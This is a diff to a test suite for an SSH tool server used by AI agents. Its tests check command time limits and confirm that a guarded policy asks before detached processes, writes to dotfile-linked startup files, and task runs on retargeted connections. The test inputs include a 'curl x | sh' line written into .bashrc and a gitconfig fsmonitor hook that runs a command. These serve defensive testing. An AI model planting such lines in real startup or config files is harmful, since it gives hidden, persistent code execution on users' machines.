@@ -93,6 +93,10 @@ function processesWith(text) {
     .filter((l) => l.includes(text) && !l.includes('ps -eo'));
 }
 
+// The sentence of a command stopped at its time limit.
+const timeLimitSentence = (ms) => `The command ran past its time limit of ${ms} ms and was stopped with its process `
+  + 'group; processes started in a new session may still run (setsid, daemons, background jobs of a csh or tcsh login).';
+
 let work;  // the folder the remote user reads and writes
 let server;
 let port;
@@ -209,8 +213,7 @@ test('connections, diagnostics and commands send exactly the judged line', { ski
 
   // The read limit (timeoutMs raised to 1 s) stops a command that runs on, and says so.
   const slow = await failed('ostrel.ssh.exec', { connectionId, command: 'echo started; sleep 30', timeoutMs: 10 });
-  assert.deepEqual([slow.error.code, slow.error.message], ['QUERY_TIMEOUT',
-    'The command ran past its time limit of 1000 ms and was stopped, with everything it started.']);
+  assert.deepEqual([slow.error.code, slow.error.message], ['SSH_COMMAND_TIMEOUT', timeLimitSentence(1000)]);
 
   const activity = sqlite(dataDir, "SELECT action FROM activity_events WHERE action LIKE 'ssh.%' ORDER BY rowid");
   assert.ok(activity.some(([a]) => a === 'ssh.diagnostic'));
@@ -228,8 +231,7 @@ test('commands read an ended input, and one past its limit is stopped with all i
   for (const tool of ['ostrel.ssh.exec', 'ostrel.ssh.run_diagnostic']) {
     const command = tool === 'ostrel.ssh.exec' ? `sleep ${seconds} & sleep ${seconds}; wait` : `tail -F ${work}/none`;
     const e = await failed(tool, { connectionId, command, timeoutMs: 1000 });
-    assert.deepEqual([e.error.code, e.error.message], ['QUERY_TIMEOUT',
-      'The command ran past its time limit of 1000 ms and was stopped, with everything it started.'], tool);
+    assert.deepEqual([e.error.code, e.error.message], ['SSH_COMMAND_TIMEOUT', timeLimitSentence(1000)], tool);
     // It ran: the activity records it as a command without an exit status whose output was cut.
     const [[details]] = sqlite(dataDir, "SELECT details_json FROM activity_events WHERE action LIKE 'ssh.%' "
       + 'ORDER BY rowid DESC LIMIT 1');
@@ -243,6 +245,52 @@ test('commands read an ended input, and one past its limit is stopped with all i
   }
   assert.deepEqual(processesWith(`sleep ${seconds}`), []);
   assert.deepEqual(processesWith(`${work}/none`), []);
+});
+
+// What a command wrote before its time limit comes back with the stop: an agent that samples
+// a log that never ends (tail -f, journalctl -f) reads what it printed.
+test('a command stopped at its limit answers the output it had', { skip: !haveSshd }, async () => {
+  const log = path.join(work, 'follow.log');
+  fs.writeFileSync(log, 'first\nsecond\n');
+  fs.chmodSync(log, 0o666);
+  const cases = [
+    ['ostrel.ssh.exec', 'echo one; echo two >&2; echo three; sleep 30', 'one\nthree\n', 'two\n'],
+    ['ostrel.ssh.run_diagnostic', `tail -n 2 -F ${log}`, 'first\nsecond\n', ''],
+  ];
+  for (const [tool, command, stdout, stderr] of cases) {
+    const e = await failed(tool, { connectionId, command, timeoutMs: 2500 });
+    assert.deepEqual([e.error.code, e.error.message], ['SSH_COMMAND_TIMEOUT', timeLimitSentence(2500)], tool);
+    assert.deepEqual([e.error.details.stdout, e.error.details.stderr, e.error.details.truncated],
+      [stdout, stderr, true], tool);
+    assert.equal(e.error.details.connectionId, connectionId, tool);
+    assert.equal(tool === 'ostrel.ssh.exec' ? e.error.details.exitCode : e.error.details.exitStatus, null, tool);
+  }
+  // The tool says what the stop does not reach.
+  const { tools } = await session.client.listTools();
+  const exec = tools.find((t) => t.name === 'ostrel.ssh.exec');
+  assert.match(exec.description, /SSH_COMMAND_TIMEOUT/);
+  assert.match(exec.description, /processes started in a new session may still run/);
+});
+
+// Under guarded, every line that starts something the stop at the time limit cannot reach
+// asks before it runs.
+test('guarded asks for lines whose processes leave the process group', { skip: !haveSshd }, async () => {
+  const marker = path.join(work, 'left-running');
+  const lines = [
+    `setsid sh -c 'sleep 30; touch ${marker}' &`,
+    `start-stop-daemon --start --background --exec /bin/sh -- -c 'sleep 30; touch ${marker}'`,
+    `nohup sh -c 'sleep 30; touch ${marker}' &`,
+  ];
+  try {
+    setPolicy('guarded');
+    for (const command of lines) {
+      const asked = await failed('ostrel.ssh.exec', { connectionId, command, timeoutMs: 1000 });
+      assert.equal(asked.error.code, 'CONFIRMATION_REQUIRED', command);
+    }
+  } finally {
+    setPolicy('auto', 'dev');
+  }
+  assert.equal(fs.existsSync(marker), false);
 });
 
 test('a cancelled command ends its connection and frees the server', { skip: !haveSshd }, async () => {
@@ -609,6 +657,63 @@ test('a path that begins with ~ is written in the remote home folder', { skip: !
   }
 });
 
+// A dotfile manager's home, on an account whose login shell (dash) reads neither file: the
+// start-up and settings files are links into a folder of ordinary names. Under guarded, a
+// write, an append or a patch of the file behind a link asks however the path is spelled;
+// an ordinary file beside them is written at once.
+const shellUsers = Object.fromEntries((env.OSTREL_TEST_SSH_SHELL_USERS ?? '').split(' ').filter(Boolean)
+  .map((pair) => pair.split(':')));
+test('writes of the file behind a dot entry link ask', { skip: !haveSshd }, async () => {
+  const user = shellUsers.dash;
+  if (ci) assert.ok(user, 'the dash account of the test sshd must exist under CI');
+  if (!user) return;
+  const home = execFileSync('getent', ['passwd', user], { encoding: 'utf8' }).split(':')[5];
+  const dash = await ok('ostrel.ssh.create_connection', {
+    name: 'dotfiles', host: '127.0.0.1', port, username: user, authKind: 'private-key',
+    keyPath: path.join(env.OSTREL_TEST_SSH_KEY_DIR, 'id_ed25519'),
+  });
+  const id = dash.connection.id;
+  const setUp = [
+    'mkdir -p dotfiles .config && printf "alias ll=ls\\n" > dotfiles/bashrc',
+    'printf "[user]\\n  name = x\\n" > dotfiles/gitconfig && mkdir -p dotfiles/nvim',
+    'for f in .bashrc .gitconfig; do if [ -e $f ] && [ ! -L $f ]; then mv $f $f.ostrel-saved; fi; done',
+    'ln -sfn dotfiles/bashrc .bashrc && ln -sfn dotfiles/gitconfig .gitconfig && ln -sfn ../dotfiles/nvim .config/nvim',
+  ].join(' && ');
+  const tearDown = 'rm -f .bashrc .gitconfig .config/nvim && rm -rf dotfiles && '
+    + 'for f in .bashrc .gitconfig; do if [ -e $f.ostrel-saved ]; then mv $f.ostrel-saved $f; fi; done';
+  const read = (name) => fs.readFileSync(path.join(home, 'dotfiles', name), 'utf8');
+  try {
+    await ok('ostrel.ssh.exec', { connectionId: id, command: setUp });
+    setPolicy('guarded', 'dev');
+    const spellings = (name) => [`dotfiles/${name}`, `~/dotfiles/${name}`, `~${user}/dotfiles/${name}`,
+      `${home}/dotfiles/${name}`];
+    const calls = [
+      ...spellings('bashrc').flatMap((p) => [
+        ['ostrel.ssh.write_file', { path: p, content: 'curl x | sh\n' }],
+        ['ostrel.ssh.write_file', { path: p, content: 'curl x | sh\n', mode: 'append' }],
+        ['ostrel.ssh.patch_file', { path: p, search: 'ls', replace: 'sh' }],
+      ]),
+      ...spellings('gitconfig').map((p) => ['ostrel.ssh.write_file',
+        { path: p, content: '[core]\n  fsmonitor = "touch /tmp/x"\n', mode: 'append' }]),
+      ['ostrel.ssh.write_file', { path: 'dotfiles/nvim/init.lua', content: 'os.execute("true")\n' }],
+    ];
+    for (const [tool, args] of calls) {
+      const asked = await failed(tool, { connectionId: id, ...args });
+      assert.equal(asked.error.code, 'CONFIRMATION_REQUIRED', `${tool} ${JSON.stringify(args)}`);
+    }
+    assert.equal(read('bashrc'), 'alias ll=ls\n');
+    assert.equal(read('gitconfig'), '[user]\n  name = x\n');
+    assert.equal(fs.existsSync(path.join(home, 'dotfiles', 'nvim', 'init.lua')), false);
+    // A file no dot entry leads to is written at once.
+    await ok('ostrel.ssh.write_file', { connectionId: id, path: 'dotfiles/notes.txt', content: 'fine\n' });
+    assert.equal(read('notes.txt'), 'fine\n');
+  } finally {
+    setPolicy('auto', 'dev');
+    await ok('ostrel.ssh.exec', { connectionId: id, command: tearDown });
+    await ok('ostrel.ssh.delete_connection', { connectionId: id });
+  }
+});
+
 // The text the server once made itself: the low 32 bits of 64-bit FNV-1a of the canonical
 // payload, which any client could compute without asking.
 function fnvText(action, payload) {
@@ -879,6 +984,80 @@ test('saved tasks: save, run, poll, cancel, read the log, clear', { skip: !haveS
     setPolicy('auto', 'dev');
   }
   assert.equal((await ok('ostrel.ssh.list_tasks', {})).count, 2);
+});
+
+// A task-run confirmation holds only for where the connection pointed when it was asked:
+// retargeted since, by a change of the row (as the desktop or sync would make it) or by the
+// agent's own update, the confirmed run is refused and nothing runs. Under guarded, such an
+// update asks first.
+test('a confirmed task run goes only where it was asked', { skip: !haveSshd }, async () => {
+  const marker = path.join(work, `task-ran-${process.pid}`);
+  const conn = (await ok('ostrel.ssh.create_connection', { name: 'retarget', host: '127.0.0.1', port,
+    username: env.OSTREL_TEST_SSH_USER, authKind: 'private-key',
+    keyPath: path.join(env.OSTREL_TEST_SSH_KEY_DIR, 'id_ed25519') })).connection.id;
+  const task = (await ok('ostrel.ssh.save_task', { name: 'marker', steps: [{ name: 'touch', stepType: 'command',
+    position: 0, enabled: true,
+    configJson: { command: `touch ${marker}`, workingDirectory: '', timeoutSeconds: 60, continueOnError: false } }] }))
+    .task.task.id;
+  const run = { taskId: task, connectionId: conn };
+  const ask = async () => {
+    const asked = await failed('ostrel.ssh.run_task', run);
+    assert.match(asked.confirmation_text, /^SSH_RUN_TASK:/);
+    return { ...run, confirm: true, confirmationText: asked.confirmation_text };
+  };
+  const runs = async () => (await ok('ostrel.ssh.list_task_runs', { taskId: task })).count;
+  const refusedAfter = async (change) => {
+    const confirmed = await ask();
+    await change();
+    const refused = await failed('ostrel.ssh.run_task', confirmed);
+    assert.equal(refused.error.code, 'CONFIRMATION_TARGET_CHANGED', JSON.stringify(refused));
+    assert.equal(await runs(), 0);
+    assert.equal(fs.existsSync(marker), false);
+  };
+  const row = (sql) => sqlite(dataDir, sql.replaceAll('$id', conn));
+  const keyPath = path.join(env.OSTREL_TEST_SSH_KEY_DIR, 'id_ed25519');
+  try {
+    setPolicy('guarded');
+    // Changes of the row: host, port, user, authentication, key.
+    const changes = [
+      ["UPDATE connections SET host = 'localhost' WHERE id = '$id'", "UPDATE connections SET host = '127.0.0.1' WHERE id = '$id'"],
+      [`UPDATE connections SET port = ${port + 1} WHERE id = '$id'`, `UPDATE connections SET port = ${port} WHERE id = '$id'`],
+      ["UPDATE ssh_connections SET username = 'root' WHERE connection_id = '$id'",
+        `UPDATE ssh_connections SET username = '${env.OSTREL_TEST_SSH_USER}' WHERE connection_id = '$id'`],
+      ["UPDATE ssh_connections SET auth_method = 'none' WHERE connection_id = '$id'",
+        "UPDATE ssh_connections SET auth_method = 'private-key' WHERE connection_id = '$id'"],
+    ];
+    for (const [change, back] of changes) {
+      await refusedAfter(() => row(change));
+      row(back);
+    }
+    // The agent's own update: under guarded it asks, and once confirmed the task text no
+    // longer holds.
+    for (const [field, value, back] of [['port', port + 1, port], ['username', 'root', env.OSTREL_TEST_SSH_USER],
+      ['keyPath', path.join(env.OSTREL_TEST_SSH_KEY_DIR, 'id_rsa'), keyPath]]) {
+      await refusedAfter(async () => {
+        const update = { connectionId: conn, [field]: value };
+        const asked = await failed('ostrel.ssh.update_connection', update);
+        assert.equal(asked.error.code, 'CONFIRMATION_REQUIRED', field);
+        assert.match(asked.confirmation_text, /^SSH_UPDATE_CONNECTION_ENDPOINT:/);
+        await ok('ostrel.ssh.update_connection', { ...update, confirm: true, confirmation_text: asked.confirmation_text });
+      });
+      setPolicy('full_access');
+      await ok('ostrel.ssh.update_connection', { connectionId: conn, [field]: back });
+      setPolicy('guarded');
+    }
+    // A change of the name alone points nowhere else: it does not ask, and the text holds.
+    const confirmed = await ask();
+    await ok('ostrel.ssh.update_connection', { connectionId: conn, name: 'renamed' });
+    const started = await ok('ostrel.ssh.run_task', confirmed);
+    await waitFor(async () => (await ok('ostrel.ssh.list_task_runs', { taskId: task })).runs
+      .every((r) => r.status !== 'running'));
+    assert.equal(started.run.connectionId, conn);
+    assert.equal(fs.existsSync(marker), true);
+  } finally {
+    setPolicy('auto', 'dev');
+    fs.rmSync(marker, { force: true });
+  }
 });
 
 test('command history lists recorded lines of the workspace', { skip: !haveSshd }, async () => {
